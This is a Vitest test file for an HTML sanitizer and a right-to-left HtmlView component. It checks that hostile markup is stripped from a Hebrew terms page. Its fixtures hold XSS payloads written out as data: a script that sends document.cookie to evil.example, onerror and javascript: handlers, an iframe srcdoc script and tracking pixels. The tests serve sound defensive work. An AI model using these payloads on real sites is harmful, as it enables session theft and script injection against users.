// @vitest-environment happy-dom
// @vitest-environment-options {"settings": {"handleDisabledFileLoadingAsSuccess": true}}
import { cleanup, render, screen, waitFor } from '@testing-library/react';
import { afterEach, describe, expect, it } from 'vitest';
import { overrideSettings } from '../settings';
import { HtmlView } from './html_view';
import './happy_dom_purify';
import { cleanStyle, sanitizeHtml } from './html_sanitizer';

afterEach(() => {
  cleanup();
  overrideSettings();
});

// A legal page as a hostile server might send it.
const HOSTILE_PAGE = '<h2>תנאי שימוש</h2>'
  + '<p>ברוכים הבאים<script>fetch("https://evil.example/steal?c="+document.cookie)</script></p>'
  + '<img src="https://evil.example/none.png" onerror="alert(1)" alt="a">'
  + '<p><a href="javascript:alert(2)">לחצו כאן</a></p>'
  + '<iframe srcdoc="<script>alert(3)</script>"></iframe>'
  + '<p><img src="http://tracker.example/pixel.gif" alt="pixel">סוף</p>'
  + '<img src="//tracker.example/p2.gif"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">'
  + '<img src="uploads/app/logo.svg" alt="logo"><img src="https://cdn.velnora.example/a.png" alt="cdn">'
  + '<img src="http://api.velnora.test/velnora/public/uploads/app/logo.svg" alt="own">'
  + '<img src="../api/user/view_faster" alt="api">';

// Parsed back, so the checks do not hang on attribute order or quoting.
function parsed(html: string): HTMLElement {
  // The box stays detached from the document, so queries on it see this markup alone and never
  // what a render left on the page.
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

describe('sanitizeHtml', () => {
  it('removes what could run code, frame, post or restyle the app', () => {
    // Each pair is the markup and a selector that must match nothing afterwards. A comma in the
    // selector means that none of the listed elements or attributes may survive.
    const cases: Array<[string, string]> = [
      ['<p>a</p><script>alert(1)</script>', 'script'],
      ['<p onclick="alert(1)">a</p>', '[onclick]'],
      ['<img src="x.png" onerror="alert(1)">', '[onerror]'],
      ['<a href="javascript:alert(1)">a</a>', '[href]'],
      ['<a href=" JaVaScRiPt:alert(1)">a</a>', '[href]'],
      ['<iframe src="https://evil.example"></iframe>', 'iframe'],
      ['<form action="https://evil.example"><input name="q"><button>go</button></form>', 'form, input, button'],
      ['<style>body{display:none}</style><p>a</p>', 'style'],
      ['<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
      ['<svg><script>alert(1)</script></svg>', 'svg, script'],
      ['<p class="ion-page" id="root" data-x="1">a</p>', '[class], [id], [data-x]'],
      ['<link rel="stylesheet" href="x.css"><meta http-equiv="refresh" content="0">', 'link, meta'],
    ];
    for (const [dirty, gone] of cases) {
      // Live links are needed here. In the default mode the hook strips the href of every link, so
      // the javascript: cases would pass even if the address check let them through.
      const clean = sanitizeHtml(dirty, { inertLinks: false });
      expect(parsed(clean).querySelector(gone), `${dirty} → ${clean}`).toBeNull();
      // Looks at the raw string too, since a script's body must go along with its tag. It also
      // catches a fall back to escaped text: that has no elements for the selector to find, but
      // still contains the word alert.
      expect(clean, dirty).not.toMatch(/alert|javascript/i);
    }
  });

  it('keeps normal formatting', () => {
    const html = '<h2>כותרת</h2><p dir="rtl"><b>מודגש</b>, <i>נטוי</i>, <u>קו</u> and <strong>strong</strong><br>'
      + 'line</p><ul><li>one</li></ul><ol start="2"><li>two</li></ol>'
      + '<table><tbody><tr><td colspan="2">cell</td></tr></tbody></table><img src="https://cdn.example/a.png" alt="pic">';
    const box = parsed(sanitizeHtml(html));
    expect(box.querySelector('h2')?.textContent).toBe('כותרת');
    // Eight selectors, eight times true. 'ul li' and 'ol li' also check that the items are still
    // inside their lists.
    expect(['b', 'i', 'u', 'strong', 'br', 'ul li', 'ol li', 'td'].map((s) => box.querySelector(s) !== null)).toEqual(Array(8).fill(true));
    expect(box.querySelector('p')?.getAttribute('dir')).toBe('rtl');
    expect(box.querySelector('ol')?.getAttribute('start')).toBe('2');
    expect(box.querySelector('td')?.getAttribute('colspan')).toBe('2');
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/a.png');
  });

  it('keeps the text of a link but not its address when links are inert', () => {
    const html = '<p>Read <a href="https://velnora.example/terms" target="_top">the terms</a></p>';
    const inert = parsed(sanitizeHtml(html)).querySelector('a')!;
    expect(inert.textContent).toBe('the terms');
    expect(inert.hasAttribute('href')).toBe(false);
    expect(inert.hasAttribute('target')).toBe(false);
    // The _top of the input is not kept: target is missing from the allowed attributes, and the
    // hook that runs after them sets _blank and rel on a link that still has its href.
    const live = parsed(sanitizeHtml(html, { inertLinks: false })).querySelector('a')!;
    expect([live.getAttribute('href'), live.getAttribute('target'), live.getAttribute('rel')])
      .toEqual(['https://velnora.example/terms', '_blank', 'noopener noreferrer']);
    // The option holds for one call only.
    expect(parsed(sanitizeHtml(html)).querySelector('a')!.hasAttribute('href')).toBe(false);
  });

  it('takes the hostile page apart: no script, handler, javascript: link, frame, nor a picture outside the rule', () => {
    // The public base comes from this setting. It makes the relative logo path resolve to a full
    // address, and it is why the plain http picture 'own' may stay.
    overrideSettings({ apiBaseUrl: 'http://api.velnora.test' });
    const clean = sanitizeHtml(HOSTILE_PAGE, { inertLinks: false });
    const box = parsed(clean);
    expect(box.querySelector('script, iframe, [onerror]')).toBeNull();
    expect(clean).not.toMatch(/alert|javascript|document\.cookie|tracker\.example|data:/i);
    // The address is refused even with live links, and the hook adds target and rel only where an
    // href is left. The link's text remains.
    expect(box.querySelector('a')?.hasAttribute('href')).toBe(false);
    expect(box.querySelector('a')?.textContent).toBe('לחצו כאן');
    // Four of the eight pictures stay: two absolute https ones and two under the public base. The
    // rule goes by scheme and base, not by host, so 'a' stays without its onerror. The http pixel,
    // the address without a scheme, the data: picture and the path that climbs out of the public
    // folder are dropped as whole elements.
    expect([...box.querySelectorAll('img')].map((i) => [i.getAttribute('alt'), i.getAttribute('src')])).toEqual([
      ['a', 'https://evil.example/none.png'],
      ['logo', 'http://api.velnora.test/velnora/public/uploads/app/logo.svg'],
      ['cdn', 'https://cdn.velnora.example/a.png'],
      ['own', 'http://api.velnora.test/velnora/public/uploads/app/logo.svg'],
    ]);
    // The text around a dropped picture stays.
    expect(box.textContent).toContain('סוף');
  });

  it('keeps text looks in a style attribute and drops the rest', () => {
    // The cases reach different checks. position, top and width are not listed properties; the
    // colon and slashes of the url() value and the backslash in #fff\3b are outside the permitted
    // characters; expression(alert(1)) has only permitted characters and falls to the second
    // pattern. In the second case the name is lower-cased, and the empty piece after the last
    // semicolon has no colon and is skipped.
    const cases: Array<[string, string]> = [
      ['color: red; font-weight: bold', 'color: red; font-weight: bold'],
      ['COLOR: rgb(255, 0, 0);text-align:center;', 'color: rgb(255, 0, 0); text-align: center'],
      ['position: fixed; top: 0; width: 100%; color: blue', 'color: blue'],
      ['background-color: url(https://t.example/p.gif)', ''],
      ['color: expression(alert(1))', ''],
      ['background-color: #fff\\3b', ''],
      ['font-family: "Rubik", sans-serif', 'font-family: "Rubik", sans-serif'],
    ];
    for (const [style, kept] of cases) expect(cleanStyle(style), style).toBe(kept);
    const box = parsed(sanitizeHtml('<span style="position:absolute">a</span><span style="color: green">b</span>'));
    const [first, second] = [...box.querySelectorAll('span')];
    // When no declaration is left the whole attribute goes, rather than staying as an empty style.
    expect(first!.hasAttribute('style')).toBe(false);
    expect(second!.getAttribute('style')).toBe('color: green');
  });
});

describe('HtmlView', () => {
  it('renders the sanitised HTML right to left, and nothing before the sanitiser is in', async () => {
    render(<HtmlView testId="html" html={'<p onclick="steal()">תנאי <a href="https://x.example">שימוש</a></p><script>steal()</script>'} />);
    const view = screen.getByTestId('html');
    // Holds only for the first HtmlView rendered in this file: html_view keeps the loaded
    // sanitiser in a module variable, so a later one would be filled at once. Importing the
    // sanitiser above does not hand it over.
    expect(view.innerHTML).toBe('');
    expect(view.getAttribute('dir')).toBe('rtl');
    // The text arrives after the dynamic import resolves and the state change renders again, hence
    // the wait.
    await waitFor(() => expect(view.textContent).toBe('תנאי שימוש'));
    expect(view.querySelector('script, [onclick], a[href]')).toBeNull();
  });
});
